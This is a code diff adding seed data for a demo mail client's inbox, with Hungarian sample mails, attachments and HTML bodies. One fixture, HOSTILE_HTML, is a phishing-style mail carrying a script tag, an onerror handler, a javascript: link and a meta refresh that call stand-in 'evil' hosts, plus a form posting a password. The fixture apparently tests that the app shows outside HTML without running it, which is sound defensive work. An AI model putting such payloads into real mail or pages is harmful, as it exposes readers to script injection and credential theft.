@@ -74,6 +74,15 @@ const MISDECODED: Array<{ uid: number; from: string; from_email: string; subject
   { uid: 33, from: 'Bßcs Irén', from_email: 'iren@example.hu', subject: 'KÛzlemény a lomtalanításról' },
 ];
 
+// The inbox mails whose bodies SEED_BODIES holds, with headers that fit them.
+const RICH_HEADERS: Record<number, Partial<SeedMail>> = {
+  39: { from: 'Tóth Eszter', from_email: 'eszter.toth@example.hu', subject: 'Őszi programok beszámolója', has_attachments: false, attachments_count: 0 },
+  38: { from: 'Ügyfélszolgálat', from_email: 'security@account-check.example', subject: 'Fiókja hamarosan lejár – erősítse meg adatait', seen: false, has_attachments: false, attachments_count: 0 },
+  36: { from: 'Kovács Anna', from_email: 'anna.kovacs@example.hu', subject: 'Jegyzőkönyv és helyszíni felvétel', has_attachments: true, attachments_count: 3 },
+  35: { from: 'Halmorai Sportkör', from_email: 'sportkor@example.hu', subject: 'Hírlevél – a futónap eredményei', has_attachments: false, attachments_count: 0 },
+  34: { from: 'Dorvankaszegi Önkormányzat', from_email: 'hivatal@dorvankaszeg.example.hu', subject: 'Pályázati határidő: jövő péntek', has_attachments: false, attachments_count: 0 },
+};
+
 const MONTHS = ['Jan', 'Feb', 'Mar', 'Apr', 'May', 'Jun', 'Jul', 'Aug', 'Sep', 'Oct', 'Nov', 'Dec'];
 const DAYS = ['Sun', 'Mon', 'Tue', 'Wed', 'Thu', 'Fri', 'Sat'];
 
@@ -108,7 +117,7 @@ export function seedMailboxes(now = Date.now()): Map<string, SeedMail[]> {
   const inbox: SeedMail[] = [];
   for (let uid = 40; uid >= 1; uid--) {
     const fix = MISDECODED.find((m) => m.uid === uid);
-    inbox.push(mail(uid, now, (40 - uid) * 9 + 1, fix ? { ...fix, seen: false } : {}));
+    inbox.push(mail(uid, now, (40 - uid) * 9 + 1, fix ? { ...fix, seen: false } : (RICH_HEADERS[uid] ?? {})));
   }
   boxes.set('11|INBOX', inbox);
   boxes.set('11|INBOX.Sent Items', [
@@ -132,4 +141,73 @@ export function seedManyMails(count: number, now = Date.now()): SeedMail[] {
   const out: SeedMail[] = [];
   for (let uid = count; uid >= 1; uid--) out.push(mail(uid, now, (count - uid) * 0.5 + 1));
   return out;
+}
+
+export interface SeedAttachment {
+  part: string;
+  filename: string;
+  mime: string;
+  /** The served bytes; `size` bytes of filler when absent. */
+  text?: string;
+  size: number;
+}
+
+export interface SeedMailBody {
+  body_text?: string;
+  body_html?: string;
+  /** Only the member endpoint's copy: the app fetches it from `html_url`. */
+  html_only_url?: boolean;
+  body_blocks?: Array<Record<string, unknown>>;
+  attachments?: SeedAttachment[];
+  reply_to?: Array<{ name: string; email: string }>;
+}
+
+// A tiny PNG (one blue pixel), inline in the demo's HTML mail.
+const PIXEL = 'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNkYPhfDwAChwGA60e6kgAAAABJRU5ErkJggg==';
+
+const TABLE_HTML = `<!doctype html><html><head><title>Beszámoló</title><style>h1{color:#08203f}</style></head><body>
+<h1>Őszi programok beszámolója</h1>
+<p>Kedves Tagok! Az alábbi táblázat összefoglalja az őszi programok részvételét.</p>
+<p><img src="data:image/png;base64,${PIXEL}" width="120" height="60" alt="Kék sáv"> <img src="{{site}}/app/assets/images/odavi-logo.png" width="160" alt="ODAVI logó"></p>
+<div class="odavi-email-data-scroll"><table class="odavi-email-data-table" border="1"><thead><tr><th>Program</th><th>Időpont</th><th>Résztvevők</th><th>Önkéntesek</th><th>Megjegyzés</th></tr></thead>
+<tbody><tr><td>Szüreti felvonulás</td><td>szeptember 21.</td><td>180</td><td>24</td><td>Esős idő ellenére is jó hangulat</td></tr>
+<tr><td>Faültetés</td><td>október 12.</td><td>45</td><td>45</td><td>32 fa került a Malom utcába</td></tr>
+<tr><td>Adventi vásár</td><td>december 7.</td><td>320</td><td>30</td><td>Előkészítés folyamatban</td></tr></tbody></table></div>
+<p>Üdvözlettel:<br>Tóth Eszter</p></body></html>`;
+
+// Outside HTML as it arrives: the app must show it without running any of it.
+const HOSTILE_HTML = `<html><head><meta http-equiv="refresh" content="0;url=https://evil.odavi.test/refresh"><base href="https://evil.odavi.test/"></head><body>
+<p>Kedves Felhasználó! Kérjük, <a href="javascript:fetch('https://odavi.test/evil/js-link')">erősítse meg</a> az adatait.</p>
+<script>fetch('https://odavi.test/evil/script')</script>
+<img src="x" onerror="fetch('https://odavi.test/evil/onerror')">
+<form action="https://odavi.test/evil/form" method="post"><input name="jelszo" value="titok"><button type="submit">Küldés</button></form>
+<p><a href="https://example.org/adatvedelem">Adatvédelmi tájékoztató</a> · <a href="#sec">Ugrás a részletekhez</a></p>
+<div style="height:1600px">&nbsp;</div>
+<h2 id="sec">Részletek</h2><p>A levél vége.</p></body></html>`;
+
+/** What the demo inbox's richer mails hold, by uid. */
+export const SEED_BODIES: Record<number, SeedMailBody> = {
+  39: { body_html: TABLE_HTML },
+  38: { body_html: HOSTILE_HTML },
+  36: {
+    body_text: 'Szia!\n\nCsatolom a jegyzőkönyvet és a helyszínről készült felvételt.\n\nÜdv:\nAnna',
+    attachments: [
+      { part: '2', filename: 'a/b:c?.pdf', mime: 'application/pdf', text: '%PDF-1.4\n% ODAVI jegyzőkönyv\n%%EOF\n', size: 0 },
+      { part: '3', filename: 'helyszin-felvetel.mp4', mime: 'video/mp4', size: 12_582_913 },
+      { part: '4', filename: 'terkep.png', mime: 'image/png', text: PIXEL, size: 0 },
+    ],
+  },
+  35: { html_only_url: true, body_html: '<p>Ez a levél csak a <b>szerver másolatából</b> jelenik meg.</p>' },
+  34: {
+    body_blocks: [
+      { type: 'text', text: 'A pályázat beadási határideje jövő péntek.' },
+      { type: 'button', label: 'Pályázati felület', url: 'https://example.org/palyazat' },
+      { type: 'image', src: `data:image/png;base64,${PIXEL}`, width: 40 },
+    ],
+  },
+};
+
+export function attachmentBytes(attachment: SeedAttachment): Buffer {
+  if (attachment.text !== undefined) return attachment.mime.startsWith('image/') ? Buffer.from(attachment.text, 'base64') : Buffer.from(attachment.text, 'utf8');
+  return Buffer.alloc(attachment.size, 7);
 }
